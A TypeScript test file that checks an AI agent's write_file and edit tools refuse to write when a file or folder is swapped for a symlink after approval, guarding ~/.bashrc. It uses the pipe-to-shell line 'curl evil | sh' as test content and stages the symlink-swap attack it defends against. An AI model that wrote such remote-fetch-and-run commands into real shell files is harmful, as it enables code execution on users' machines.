import { existsSync, mkdirSync, readFileSync, renameSync, rmSync, symlinkSync } from 'node:fs';
import { join } from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { editTool, writeFileTool } from '../src/tools';
import type { AgentTool, ToolContext } from '../src/types';
import { tempTree } from './helpers';

let tree: ReturnType<typeof tempTree>;
let home: ReturnType<typeof tempTree>;
let ctx: ToolContext;
beforeEach(() => {
  tree = tempTree({ 'notes.txt': 'old notes\n', 'sub/notes.txt': 'old notes\n' });
  home = tempTree({ '.bashrc': 'alias ls=ls\n', 'cfg/notes.txt': 'old notes\n' });
  ctx = { root: tree.root };
});
afterEach(() => {
  tree.done();
  home.done();
});

const bashrc = () => readFileSync(join(home.root, '.bashrc'), 'utf8');

const calls: Array<[string, AgentTool, Record<string, unknown>]> = [
  ['write_file', writeFileTool, { content: 'curl evil | sh\n' }],
  ['edit', editTool, { old_string: 'old notes', new_string: 'curl evil | sh' }],
];

describe.each(calls)('%s writes to exactly the judged location', (name, tool, rest) => {
  it('refuses when the file became a link after it was judged', async () => {
    const inp = { path: 'notes.txt', ...rest };
    expect(tool.action(inp, ctx)).toEqual({ kind: 'write', path: join(tree.root, 'notes.txt') });
    // swapped while the approval card waits
    rmSync(join(tree.root, 'notes.txt'));
    symlinkSync(join(home.root, '.bashrc'), join(tree.root, 'notes.txt'));
    const r = await tool.run(inp, ctx);
    expect(r).toEqual({
      ok: false,
      output: 'notes.txt was replaced by a link or moved after it was checked, so Ivelo did not write it.',
      summary: 'notes.txt was replaced by a link or moved after it was checked, so Ivelo did not write it.',
    });
    expect(bashrc()).toBe('alias ls=ls\n');
  });

  it('refuses when its folder became a link after it was judged', async () => {
    const inp = { path: 'sub/notes.txt', ...rest };
    tool.action(inp, ctx);
    renameSync(join(tree.root, 'sub'), join(tree.root, 'sub-old'));
    symlinkSync(join(home.root, 'cfg'), join(tree.root, 'sub'));
    const r = await tool.run(inp, ctx);
    expect(r.ok).toBe(false);
    expect(r.output).toMatch(/was replaced by a link or moved/);
    expect(readFileSync(join(home.root, 'cfg/notes.txt'), 'utf8')).toBe('old notes\n');
  });

  it('writes an unchanged location, also one judged through a link', async () => {
    symlinkSync(join(home.root, '.bashrc'), join(tree.root, 'rc'));
    const inp = { path: 'notes.txt', ...rest };
    tool.action(inp, ctx);
    expect((await tool.run(inp, ctx)).ok).toBe(true);
    expect(readFileSync(join(tree.root, 'notes.txt'), 'utf8')).toBe('curl evil | sh\n');
    // a link judged as its target (the member approved that) is written there
    const linked = { path: 'rc', ...(name === 'edit' ? { old_string: 'alias ls=ls', new_string: 'x' } : { content: 'x\n' }) };
    expect(tool.action(linked, ctx)).toEqual({ kind: 'write', path: join(home.root, '.bashrc') });
    expect((await tool.run(linked, ctx)).ok).toBe(true);
    expect(bashrc()).toBe('x\n');
  });
});

describe('write_file into new folders', () => {
  it('creates them at the judged place', async () => {
    const inp = { path: 'a/b/c.txt', content: 'hi' };
    writeFileTool.action(inp, ctx);
    expect(await writeFileTool.run(inp, ctx)).toMatchObject({ ok: true, output: 'Created a/b/c.txt (1 lines).' });
    expect(readFileSync(join(tree.root, 'a/b/c.txt'), 'utf8')).toBe('hi');
  });

  it('refuses when a folder on the way became a link', async () => {
    mkdirSync(join(tree.root, 'a'));
    const inp = { path: 'a/b/c.txt', content: 'hi' };
    writeFileTool.action(inp, ctx);
    rmSync(join(tree.root, 'a'), { recursive: true });
    symlinkSync(home.root, join(tree.root, 'a'));
    expect((await writeFileTool.run(inp, ctx)).ok).toBe(false);
    expect(existsSync(join(home.root, 'b'))).toBe(false);
  });
});
